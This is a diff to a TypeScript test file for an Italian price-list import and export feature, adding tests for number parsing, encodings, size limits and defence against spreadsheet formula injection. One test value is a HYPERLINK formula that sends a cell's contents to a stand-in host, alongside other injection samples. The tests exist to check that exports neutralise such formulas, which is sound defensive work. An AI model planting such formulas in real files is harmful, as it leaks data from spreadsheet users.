@@ -5,6 +5,7 @@ import { execFileSync } from 'node:child_process';
 import { mkdir, readFile } from 'node:fs/promises';
 import { join } from 'node:path';
 import { unzipSync, zipSync, strToU8 } from 'fflate';
+import Papa from 'papaparse';
 import { appServices } from '../../src/node_services';
 import { markedUpPrice, type OwnItemFields } from '../../src/models/own_list';
 import type { NodePlatform } from '../../src/platform/node/node_platform';
@@ -74,9 +75,12 @@ describe('own list store', () => {
     const dump = (): unknown => {
       const db = new Database(dbPath(), { readonly: true });
       try {
-        // The clients' keys of version 7 are filled in for a version-6 file: its own columns are compared.
+        // The clients' keys of version 7 are filled in for a version-6 file, and the quotes' rule of figures
+        // by a later step: the file's own columns are compared.
         const clients = db.prepare('SELECT id, name, companyName, phone, email, address, vatNumber FROM clients ORDER BY rowid').raw().all();
-        return [clients, ...['quotes', 'quote_items', 'settings', 'quote_counters'].map((t) => db.prepare(`SELECT * FROM ${t} ORDER BY rowid`).raw().all())];
+        const columns = (t: string): string =>
+          (db.prepare(`PRAGMA table_info(${t})`).all() as { name: string }[]).map((c) => c.name).filter((c) => c !== 'totalsRule').join(', ');
+        return [clients, ...['quotes', 'quote_items', 'settings', 'quote_counters'].map((t) => db.prepare(`SELECT ${columns(t)} FROM ${t} ORDER BY rowid`).raw().all())];
       } finally {
         db.close();
       }
@@ -280,5 +284,126 @@ describe('own list files', () => {
     const error = await readOwnListFile(new TextEncoder().encode(text)).catch((e: unknown) => e);
     expect(error).toBeInstanceOf(OwnListFileError);
     expect((error as OwnListFileError).code).toBe(code);
+  });
+});
+
+describe('own list files at the door', () => {
+  const csv = (text: string): Uint8Array => new TextEncoder().encode(text);
+  const read = async (bytes: Uint8Array, choices = {}) => {
+    const preview = await readOwnListFile(bytes, choices);
+    return preview.rows.map((r) => [r.fields.description, r.fields.price]);
+  };
+  const codeOf = (promise: Promise<unknown>): Promise<unknown> => promise.then(() => 'read', (e: unknown) => (e instanceof OwnListFileError ? e.code : e));
+
+  it('never guesses a "1.250" the column does not settle: asks, with two examples, and reads it as answered', async () => {
+    const file = csv('descrizione;prezzo\nCaldaia;1.250\nUscita;850\nBox doccia;2.300\nTubo;12.500\n');
+    const preview = await readOwnListFile(file);
+    expect(preview.ambiguous).toEqual([
+      { column: 'prezzo', cells: 3, examples: [{ line: 2, description: 'Caldaia', text: '1.250' }, { line: 4, description: 'Box doccia', text: '2.300' }] },
+    ]);
+    // The rows waiting for the answer are neither taken nor refused.
+    expect(preview.rows.map((r) => r.fields.description)).toEqual(['Uscita']);
+    expect(preview.refused).toEqual([]);
+    expect(await read(file, { prezzo: ',' })).toEqual([['Caldaia', 1250], ['Uscita', 850], ['Box doccia', 2300], ['Tubo', 12500]]);
+    expect(await read(file, { prezzo: '.' })).toEqual([['Caldaia', 1.25], ['Uscita', 850], ['Box doccia', 2.3], ['Tubo', 12.5]]);
+    expect((await readOwnListFile(file, { prezzo: ',' })).rows[0]?.asWritten).toEqual({ prezzo: '1.250' });
+  });
+
+  it.each([
+    ['a decimal comma elsewhere in the column', ['1.250', '12,5'], [1250, 12.5]],
+    ['Italian thousands and decimals', ['1.250', '1.234,56'], [1250, 1234.56]],
+    ['a point followed by other than three digits', ['1.250', '12.5'], [1.25, 12.5]],
+    ['a point that cannot group thousands', ['2.300', '0.250', '1250.000'], [2.3, 0.25, 1250]],
+    ['grouped thousands only', ['1.250', '1.234.567'], [1250, 1234567]],
+    ['a lone "1,250" beside decimal points', ['1,250', '3.75'], [1250, 3.75]],
+  ])('settles the column from %s', async (_name, prices, expected) => {
+    const file = csv(`descrizione;prezzo\n${prices.map((price, i) => `V${i};${price}`).join('\n')}\n`);
+    const preview = await readOwnListFile(file);
+    expect(preview.ambiguous).toEqual([]);
+    expect(preview.rows.map((r) => r.fields.price)).toEqual(expected);
+  });
+
+  it.each([
+    ['the column disagrees with itself', 'descrizione;prezzo;iva\nA;1.250;\nB;12,5;\nC;3.5;\n', ['prezzo']],
+    ['only another column tells', 'descrizione;prezzo;iva\nA;1.250;10,5\nB;850;22\n', ['prezzo']],
+    ['both columns are ambiguous', 'descrizione;prezzo;iva\nA;1.250;1.000\n', ['prezzo', 'iva']],
+  ])('asks when %s', async (_name, text, columns) => {
+    expect((await readOwnListFile(csv(text))).ambiguous.map((a) => a.column)).toEqual(columns);
+  });
+
+  const utf16 = (text: string, bigEndian: boolean): Uint8Array => {
+    const le = Buffer.from(`\uFEFF${text}`, 'utf16le');
+    return bigEndian ? new Uint8Array(Buffer.from(le).swap16()) : new Uint8Array(le);
+  };
+  it.each([
+    ['";" with a newline at the end, as Italian spreadsheets save it', csv('descrizione;prezzo\r\nCaldaia;1250\r\n\r\n')],
+    ['tabs', csv('codice\tdescrizione\tprezzo\nC1\tCaldaia\t1250\n')],
+    ['"," with quoted commas', csv('descrizione,prezzo,categoria\n"Caldaia, 24 kW","1250,00",Caldaie\n')],
+    ['";" with commas and tabs inside quotes', csv('descrizione;prezzo\n"Caldaia,\t24,kW";1250\n"Tubo, rame";1250\n')],
+    ['a title and blank rows above the header', csv('Listino prezzi Edil Rossi\n\n;;\nAggiornato a gennaio\ndescrizione;prezzo\nCaldaia;1250\n')],
+    ['UTF-16 with its BOM', utf16('descrizione;prezzo\r\nCaldaia;1250\r\n', false)],
+    ['UTF-16 big-endian with its BOM', utf16('descrizione\tprezzo\r\nCaldaia\t1250\r\n', true)],
+  ])('reads a CSV with %s', async (_name, bytes) => {
+    expect((await read(bytes))[0]).toEqual([expect.stringMatching(/^Caldaia/), 1250]);
+  });
+
+  it('looks for the header in the first ten rows only, and keeps each row its line', async () => {
+    const titles = (n: number) => Array.from({ length: n }, (_, i) => `Titolo ${i}`).join('\n');
+    const near = await readOwnListFile(csv(`${titles(9)}\ndescrizione;prezzo\nCaldaia;1250\n`));
+    expect(near.rows.map((r) => r.line)).toEqual([11]);
+    expect(await codeOf(readOwnListFile(csv(`${titles(10)}\ndescrizione;prezzo\nCaldaia;1250\n`)))).toBe('noHeader');
+  });
+
+  it('refuses a row with a NUL or a description over 2,000 characters, naming its line', async () => {
+    const preview = await readOwnListFile(csv(`descrizione;prezzo\nCal\u0000daia;10\n${'x'.repeat(2001)};10\n${'y'.repeat(2000)};10\n`));
+    expect(preview.refused).toEqual([
+      { line: 2, reason: { kind: 'nulCharacter' } },
+      { line: 3, reason: { kind: 'longDescription', length: 2001 } },
+    ]);
+    expect(preview.rows.map((r) => r.line)).toEqual([4]);
+  });
+
+  it('refuses a file too large, too long or unpacking too large before reading it whole', async () => {
+    const rows = (n: number) => `descrizione;prezzo\n${'Tubo;1\n'.repeat(n)}`;
+    expect(await codeOf(readOwnListFile(new Uint8Array(20 * 1024 * 1024 + 1)))).toBe('tooLarge');
+    expect((await readOwnListFile(csv(rows(100_000)))).rows).toHaveLength(100_000);
+    expect(await codeOf(readOwnListFile(csv(rows(100_001))))).toBe('tooManyRows');
+    // Workbooks with a sheet that inflates past 100 MB, or of 100,011 rows, checked before the spreadsheet library reads them.
+    const sheet = (body: string) => zipSync({ 'xl/worksheets/sheet1.xml': strToU8(`<worksheet><sheetData>${body}</sheetData></worksheet>`) });
+    expect(await codeOf(readOwnListFile(sheet(' '.repeat(101 * 1024 * 1024))))).toBe('unpackedTooLarge');
+    expect(await codeOf(readOwnListFile(sheet('<row r="1"/>'.repeat(100_011))))).toBe('tooManyRows');
+    expect(await codeOf(readOwnListFile(sheet('<x:row r="1"></x:row>'.repeat(100_011))))).toBe('tooManyRows');
+  });
+
+  const hostile = (description: string, code = ''): OwnItemFields => fields(description, { code, unit: '@SUM(A1)', category: '-2+3' });
+  it.each([
+    ['=HYPERLINK("http://x.example/?d="&A1;"Clicca")'],
+    ['+39 347 1234567'],
+    ['-10% sconto'],
+    ['@SUM(A1:A9)'],
+    ['\t=1+1'],
+    ['\r=1+1'],
+    ["'già tra apici"],
+  ])('exports %j as text in CSV and XLSX and reads it back as it was', async (description) => {
+    await own().saveItem(null, hostile(description, '=1+2'));
+    const items = await own().items();
+    const text = ownListCsv(items);
+    const parsed = Papa.parse<string[]>(text.replace(/^\uFEFF/, ''), { delimiter: ';' }).data[1] ?? [];
+    // Every cell a spreadsheet would run starts with the apostrophe that makes it text.
+    for (const cell of [parsed[0], parsed[1], parsed[2], parsed[5]]) {
+      expect(cell === undefined || !/^[=+\-@\t\r]/.test(cell)).toBe(true);
+    }
+    const xlsx = await ownListXlsx(items);
+    const sheetXml = new TextDecoder().decode(unzipSync(xlsx)['xl/worksheets/sheet1.xml']);
+    expect(sheetXml).not.toMatch(/<f>|<f /);
+    const book = new ExcelJS.Workbook();
+    await book.xlsx.load(xlsx.buffer.slice(xlsx.byteOffset, xlsx.byteOffset + xlsx.byteLength) as ArrayBuffer);
+    const exported = book.worksheets[0]?.getRow(2);
+    expect([1, 2, 3, 6].map((c) => exported?.getCell(c).type)).toEqual(Array(4).fill(ExcelJS.ValueType.String));
+    for (const bytes of [new TextEncoder().encode(text), xlsx]) {
+      expect((await readOwnListFile(bytes)).rows.map((r) => [r.fields.code, r.fields.description, r.fields.unit, r.fields.category])).toEqual([
+        ['=1+2', description.trim(), '@SUM(A1)', '-2+3'],
+      ]);
+    }
   });
 });
